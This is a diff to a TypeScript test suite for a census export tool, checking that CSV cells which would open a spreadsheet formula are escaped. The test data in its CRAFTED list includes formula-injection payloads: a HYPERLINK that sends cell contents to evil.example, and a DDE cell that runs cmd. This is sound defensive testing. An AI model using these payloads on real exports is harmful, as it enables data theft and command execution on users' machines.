@@ -15,6 +15,8 @@ import {
   startApp,
 } from './helpers';
 import { LATEST_VERSION, MIGRATIONS } from '../src/store/migrations';
+import { csvField, csvLines, jsonLines } from '../src/exportWriter';
+import type { ExportRow } from '../src/store';
 
 const VERSIONS = MIGRATIONS.map((m) => m.version);
 
@@ -43,7 +45,11 @@ describe(`census export (${ENGINE})`, () => {
     const session = await registerAndSignIn(app, ana);
     await registerAndSignIn(app, person('sans-recensement'));
     const note = 'Il a dit "oui", puis\r\nnon ; é';
-    const form = censusForm(session, { note, city: 'Saint-Denis, La Réunion' });
+    const form = censusForm(session, {
+      note,
+      city: 'Saint-Denis, La Réunion',
+      phone: '+33 6 12 34 56 78',
+    });
     assert.equal(
       (await post(app, '/velmora_app/census_user', form, bearer(session.token))).body.success,
       1,
@@ -79,6 +85,10 @@ describe(`census export (${ENGINE})`, () => {
       'census_id,partner_id,name,account_email,email,phone,birth_date,birth_at,nationality,profession,address,city,note,submitted_at,updated_at',
     );
     assert.ok(text.includes(',"Saint-Denis, La Réunion","Il a dit ""oui"", puis\r\nnon ; é",'));
+    assert.ok(text.includes(",'+33 6 12 34 56 78,"), 'read as text by a spreadsheet');
+    const raw = await tool('export.ts', ['--format', 'csv', '--raw'], env);
+    assert.equal(raw.code, 0, raw.stderr);
+    assert.ok(raw.stdout.includes(',+33 6 12 34 56 78,'), 'exactly as stored');
     assert.equal(fs.statSync(out).mode & 0o077, 0, 'readable by its owner only');
 
     for (const output of [json.stdout, text]) {
@@ -92,6 +102,9 @@ describe(`census export (${ENGINE})`, () => {
     const wrong = await tool('export.ts', ['--format', 'xml'], env);
     assert.equal(wrong.code, 2);
     assert.match(wrong.stderr, /--format must be csv or json/);
+    const rawJson = await tool('export.ts', ['--format', 'json', '--raw'], env);
+    assert.equal(rawJson.code, 2);
+    assert.match(rawJson.stderr, /--raw is for --format csv/);
     if (ENGINE === 'sqlite') {
       const missing = await tool('export.ts', ['--format', 'csv'], {
         ...env,
@@ -100,6 +113,111 @@ describe(`census export (${ENGINE})`, () => {
       assert.equal(missing.code, 2);
       assert.match(missing.stderr, /bad setting CENSUS_DB/);
       assert.equal(fs.existsSync(path.join(dir, 'typo.db')), false, 'no empty database made');
+    }
+  });
+});
+
+// Cells a spreadsheet would read as a formula or a command: each opening
+// character OWASP lists, bare, quoted by CSV, and behind the CSV's own quote.
+const CRAFTED = [
+  '=1+1',
+  '=HYPERLINK("http://evil.example/?"&A1,"Voir")',
+  "=cmd|' /C calc'!A0",
+  '+33 6 12 34 56 78',
+  '+1+cmd',
+  '-2+3',
+  '-@SUM(A1)',
+  '@SUM(1+1)*cmd',
+  '@',
+  '\t=1+1',
+  '\tfin',
+  '\r=1+1',
+  '\rdébut',
+  '=A1,B2',
+  '-1',
+];
+
+function exportRow(cells: Record<string, string>): ExportRow {
+  return {
+    census_id: 7,
+    partner_id: -3,
+    name: 'Ana',
+    account_email: 'ana@example.org',
+    email: 'ana@example.org',
+    phone: '0612345678',
+    birth_date: '1988-04-23',
+    birth_at: 'Dakar',
+    nationality: 'Sénégalaise',
+    profession: 'Infirmière',
+    address: '12 rue des Lilas',
+    city: 'Lyon',
+    note: '',
+    created_at: 0,
+    updated_at: 0,
+    ...cells,
+  };
+}
+
+async function collect(lines: AsyncIterable<string>): Promise<string> {
+  let text = '';
+  for await (const line of lines) text += line;
+  return text;
+}
+
+async function* rowsOf(...rows: ExportRow[]) {
+  yield* rows;
+}
+
+/** An RFC 4180 reader, enough to read back what the export wrote. */
+function readCsv(text: string): string[][] {
+  const rows: string[][] = [];
+  let row: string[] = [];
+  let cell = '';
+  let quoted = false;
+  for (let i = 0; i < text.length; i += 1) {
+    const c = text[i];
+    if (quoted && c === '"' && text[i + 1] === '"') {
+      cell += '"';
+      i += 1;
+    } else if (c === '"') {
+      quoted = !quoted;
+    } else if (!quoted && c === ',') {
+      row.push(cell);
+      cell = '';
+    } else if (!quoted && c === '\r' && text[i + 1] === '\n') {
+      row.push(cell);
+      rows.push(row);
+      row = [];
+      cell = '';
+      i += 1;
+    } else {
+      cell += c;
+    }
+  }
+  return rows;
+}
+
+describe('census export cells', () => {
+  it('turns every cell a spreadsheet would run into text, and keeps JSON and --raw exact', async () => {
+    const rows = CRAFTED.map((text) => exportRow({ note: text, profession: text }));
+    const [, ...safe] = readCsv(await collect(csvLines(rowsOf(...rows))));
+    const [, ...raw] = readCsv(await collect(csvLines(rowsOf(...rows), { raw: true })));
+    const json = JSON.parse(await collect(jsonLines(rowsOf(...rows)))) as { note: string }[];
+    assert.equal(safe.length, CRAFTED.length);
+    CRAFTED.forEach((text, i) => {
+      const note = safe[i][12];
+      assert.equal(note, /^[=+\-@\t\r]/.test(text) ? `'${text}` : text, JSON.stringify(text));
+      assert.equal(safe[i][9], note, 'every text column alike');
+      assert.equal(raw[i][12], text);
+      assert.equal(json[i].note, text);
+    });
+    // The ids the service made are numbers, written as they are.
+    assert.deepEqual(safe[0].slice(0, 2), ['7', '-3']);
+  });
+
+  it('leaves cells that open no formula as they are', () => {
+    for (const text of ['', 'Lyon', "l'ouest", ' =1', '0612345678', 'a=b', '1-2']) {
+      assert.equal(csvField(text), /[",]/.test(text) ? `"${text}"` : text);
     }
   });
 });
